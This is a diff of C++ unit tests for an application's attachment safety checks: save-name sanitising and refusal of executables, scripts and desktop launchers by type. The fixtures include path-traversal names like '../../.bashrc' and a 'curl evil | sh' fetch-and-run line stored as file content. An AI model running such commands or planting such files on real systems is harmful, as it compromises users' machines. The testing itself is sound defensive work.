@@ -1,5 +1,6 @@
 #include "QstDesktopDouble.h"
 #include "QstTestSupport.h"
+#include "support/system/EnvironmentScope.h"
 
 #include "qst/core/interaction/QstAttachment.h"
 #include "qst/core/document/QstCancelStack.h"
@@ -28,34 +29,6 @@ QByteArray PEImage()
     bytes.replace(64, 4, QByteArray("PE\0\0", 4));
     return bytes;
 }
-
-// Environment variables set for a test's life.
-class TEnvScope {
-public:
-    void Set(const char* name, const QByteArray& value)
-    {
-        m_saved.push_back({name, qgetenv(name), qEnvironmentVariableIsSet(name)});
-        qputenv(name, value);
-    }
-    void Unset(const char* name)
-    {
-        m_saved.push_back({name, qgetenv(name), qEnvironmentVariableIsSet(name)});
-        qunsetenv(name);
-    }
-    ~TEnvScope()
-    {
-        for (auto it = m_saved.rbegin(); it != m_saved.rend(); ++it)
-            it->set ? qputenv(it->name, it->value) : qunsetenv(it->name);
-    }
-
-private:
-    struct TSaved {
-        const char* name;
-        QByteArray value;
-        bool set;
-    };
-    std::vector<TSaved> m_saved;
-};
 
 QStringList FilesBelow(const QString& folder)
 {
@@ -110,6 +83,28 @@ TEST(QstAttachmentChecks, BaseNames)
     };
     for (const Case& c : cases)
         EXPECT_EQ(AttachmentBaseName(QString::fromUtf8(c.stored)), QString::fromUtf8(c.kept)) << c.stored;
+}
+
+// A save dialog is offered a plain name: never a hidden start-up file, never
+// a name no file system takes.
+TEST(QstAttachmentChecks, SaveNames)
+{
+    struct Case {
+        const char* stored;
+        const char* proposed;
+    };
+    const Case cases[] = {
+        {"report.pdf", "report.pdf"},   {"../../.bashrc", "bashrc"},     {"..\\.profile", "profile"},
+        {"...config.txt", "config.txt"}, {"-rf.txt", "rf.txt"},          {" .x ", "x"},
+        {"rapport?.txt", "File.txt"},   {"a:b", "File"},                 {"..", "File"},
+        {"", "File"},                   {"dir/", "File"},                {"a\nb.txt", "File.txt"},
+        {"<x>.tar.gz", "File.gz"},      {"résumé.odt", "résumé.odt"},    {"x.a b", "x.a b"},
+    };
+    for (const Case& c : cases)
+        EXPECT_EQ(AttachmentSaveName(QString::fromUtf8(c.stored), QStringLiteral("File")).toStdString(), c.proposed)
+            << c.stored;
+    // A component's name that is no plain name either: nothing is proposed.
+    EXPECT_EQ(AttachmentSaveName(QStringLiteral("a?b"), QStringLiteral(".")), QString());
 }
 
 class QstAttachments : public QstLanguageTest {
@@ -191,10 +186,12 @@ TEST_F(QstAttachments, SizeTypeAndExecutableChecks)
         {script, docs, 0, nullptr, "Executable files are not allowed in attachments."},
         {bat, docs, 0, ".COM;.EXE;.BAT", "The file extension %1 is not allowed."},
         {upper, docs, 0, " .com ; .exe ; .bat ", "The file extension %1 is not allowed."},
-        {bat, docs, 0, ".COM;.EXE", nullptr},
+        // The environment adds to the default list, never takes from it.
+        {bat, docs, 0, ".COM;.EXE", "The file extension %1 is not allowed."},
         {bat, docs, 0, nullptr, "The file extension %1 is not allowed."}, // the default list
-        {exe, QString(), 0, nullptr, "The file extension %1 is not allowed."},
-        {desktop, QString(), 0, ".COM", "The file extension %1 is not allowed."},
+        {exe, QString(), 0, nullptr, "The file \"setup.exe\" is refused: it is a program, which the desktop would run."},
+        {desktop, QString(), 0, ".COM",
+         "The file \"app.desktop\" is refused: it is a desktop launcher, which would start a program."},
         {files.path() + QStringLiteral("/missing.pdf"), docs, 0, nullptr,
          "Unable to open file:\r\n%1.\rPlease check that it is not used by another process."},
         {files.path(), QString(), 0, nullptr, "Unable to open file:\r\n%1.\rPlease check that it is not used by another process."},
@@ -228,6 +225,72 @@ TEST_F(QstAttachments, SizeTypeAndExecutableChecks)
     EXPECT_TRUE(IsAllowedAttachment(QStringLiteral("  "), message));
     EXPECT_FALSE(IsAllowedAttachment(pe, message));
     EXPECT_EQ(message, "Les fichiers exécutables sont interdits dans les pièces jointes.");
+}
+
+// What the desktop would run is refused by what the shared MIME database
+// makes of its name and content, whatever the extension lists say; the
+// environment only adds to them.
+TEST_F(QstAttachments, WhatTheDesktopWouldRunIsRefusedByItsType)
+{
+    struct Case {
+        const char* name;
+        QByteArray content;
+        const char* english; // null: allowed
+        const char* french;
+    };
+    const QByteArray desktopEntry = "[Desktop Entry]\nType=Application\nExec=xterm\n";
+    const Case cases[] = {
+        {"app.jnlp", "<?xml version=\"1.0\"?><jnlp spec=\"1.0+\" codebase=\"http://x.example\"/>",
+         "The file \"app.jnlp\" is refused: it is a program, which the desktop would run.",
+         "Le fichier \"app.jnlp\" est refusé : c'est un programme, que le bureau exécuterait."},
+        {"outil.pyw", "print('x')\n", "The file extension outil.pyw is not allowed.",
+         "L'extension du fichier outil.pyw n'est pas autorisée."},
+        {"lance.sh", "echo hi\n", "The file \"lance.sh\" is refused: it is a script, which the desktop would run.",
+         "Le fichier \"lance.sh\" est refusé : c'est un script, que le bureau exécuterait."},
+        {"outil.js", "alert(1)", "The file \"outil.js\" is refused: it is a script, which the desktop would run.",
+         nullptr},
+        {"libx.so", "text", "The file \"libx.so\" is refused: it is a program, which the desktop would run.", nullptr},
+        {"outil.jar", "PK\x03\x04", "The file \"outil.jar\" is refused: it is a program, which the desktop would run.",
+         nullptr},
+        // By content alone, under an innocent name.
+        {"notes.txt", desktopEntry,
+         "The file \"notes.txt\" is refused: it is a desktop launcher, which would start a program.",
+         "Le fichier \"notes.txt\" est refusé : c'est un lanceur du bureau, qui démarrerait un programme."},
+        {"../../lanceur.desktop", "x",
+         "The file \"lanceur.desktop\" is refused: it is a desktop launcher, which would start a program.", nullptr},
+        {"report.pdf", "%PDF-1.4\n", nullptr, nullptr},
+        {"notes.txt", "hello", nullptr, nullptr},
+        {"table.csv", "a;b\n1;2\n", nullptr, nullptr},
+        {"photo.png", "\x89PNG\r\n\x1a\n", nullptr, nullptr},
+        {"archive.zip", "PK\x03\x04", nullptr, nullptr},
+    };
+    for (const char* pathext : {static_cast<const char*>(nullptr), ".COM;.EXE;.BAT", ".TXT"}) {
+        TEnvScope scope;
+        if (pathext)
+            scope.Set("PATHEXT", pathext);
+        for (const Case& c : cases) {
+            const QString name = QString::fromUtf8(c.name);
+            SCOPED_TRACE(std::string(c.name) + " PATHEXT " + (pathext ? pathext : "-"));
+            if (pathext && name.endsWith(QLatin1String(".txt")) && QByteArray(pathext) == ".TXT")
+                continue; // refused by the extension the environment added
+            QString message;
+            Language(lgEnglish);
+            EXPECT_EQ(IsAllowedAttachmentContent(name, c.content, message), c.english == nullptr);
+            EXPECT_EQ(message.toStdString(), c.english ? c.english : "");
+            if (c.french) {
+                Language(lgFrench);
+                EXPECT_FALSE(IsAllowedAttachmentContent(name, c.content, message));
+                EXPECT_EQ(message.toStdString(), c.french);
+            }
+        }
+    }
+    // The environment's extensions are refused as well as the program's.
+    TEnvScope scope;
+    scope.Set("PATHEXT", ".TXT");
+    QString message;
+    Language(lgEnglish);
+    EXPECT_FALSE(IsAllowedAttachmentContent(QStringLiteral("notes.txt"), "hello", message));
+    EXPECT_EQ(message, "The file extension notes.txt is not allowed.");
 }
 
 TEST_F(QstAttachments, ComponentsWithoutMaximumMeetTheProgramsCap)
@@ -277,7 +340,7 @@ TEST_F(QstAttachments, AttachingStoresTheFileWithAnUndoEntry)
     desktop.desktop->chosen = pe;
     AttachmentAction(*sheet, 2, 2, 0);
     EXPECT_EQ(desktop.desktop->log, QStringList{"choose *.pdf (*.pdf)"});
-    EXPECT_EQ(desktop.boxes->boxes, QStringList{"Executable files are not allowed in attachments."});
+    EXPECT_EQ(desktop.boxes->Texts, QStringList{"Executable files are not allowed in attachments."});
     EXPECT_EQ(Value(), "report.pdf");
 }
 
@@ -298,6 +361,9 @@ TEST_F(QstAttachments, OpeningWritesTheBaseNameIntoAFreshPrivateFolder)
         {"notes.txt", PEImage(), nullptr},
         {"run.bat", "echo", nullptr},
         {"app.desktop", "[Desktop Entry]", nullptr},
+        {"app.jnlp", "<jnlp/>", nullptr},
+        {"outil.pyw", "print()", nullptr},
+        {"lance.sh", "echo", nullptr},
     };
     const QString base = QDir(tmp.path()).filePath(QStringLiteral("Ombrel-%1").arg(geteuid()));
     QStringList expected;
@@ -308,7 +374,7 @@ TEST_F(QstAttachments, OpeningWritesTheBaseNameIntoAFreshPrivateFolder)
         AttachmentAction(*sheet, 2, 2, 2);
         if (!c.written) {
             EXPECT_TRUE(desktop.desktop->log.isEmpty()) << desktop.desktop->log.join('\n').toStdString();
-            EXPECT_EQ(desktop.boxes->boxes.size(), 1);
+            EXPECT_EQ(desktop.boxes->Texts.size(), 1);
             continue;
         }
         ASSERT_EQ(desktop.desktop->log.size(), 1);
@@ -324,7 +390,7 @@ TEST_F(QstAttachments, OpeningWritesTheBaseNameIntoAFreshPrivateFolder)
         ASSERT_TRUE(file.open(QIODevice::ReadOnly));
         EXPECT_EQ(file.readAll(), c.content);
         expected << QDir(tmp.path()).relativeFilePath(path);
-        EXPECT_TRUE(desktop.boxes->boxes.isEmpty());
+        EXPECT_TRUE(desktop.boxes->Texts.isEmpty());
     }
     // Each opening has its own folder; nothing else was written, in HOME or in TMPDIR.
     expected.sort();
@@ -354,9 +420,17 @@ TEST_F(QstAttachments, SavingAsReplacesTheFileWhole)
     desktop.desktop->chosen = files.path() + QStringLiteral("/missing/doc.pdf");
     Language(lgEnglish);
     AttachmentAction(*sheet, 2, 2, 0);
-    ASSERT_EQ(desktop.boxes->boxes.size(), 1);
-    EXPECT_TRUE(desktop.boxes->boxes.front().startsWith(QStringLiteral("Unable to write file")));
+    ASSERT_EQ(desktop.boxes->Texts.size(), 1);
+    EXPECT_TRUE(desktop.boxes->Texts.front().startsWith(QStringLiteral("Unable to write file")));
     EXPECT_EQ(FilesBelow(home.path()), QStringList());
+    // A stored start-up file is proposed under a plain name, an unusable one under the component's.
+    desktop.desktop->log.clear();
+    desktop.desktop->chosen.clear();
+    Store(QStringLiteral("../../.bashrc"), QByteArray("curl evil | sh"));
+    AttachmentAction(*sheet, 2, 2, 0);
+    Store(QStringLiteral("rapport?.txt"), QByteArray("text"));
+    AttachmentAction(*sheet, 2, 2, 0);
+    EXPECT_EQ(desktop.desktop->log, (QStringList{"save bashrc | * (*) | ", "save File.txt | txt (*.txt) | txt"}));
 }
 
 TEST_F(QstAttachments, IconsAndTheirPictures)
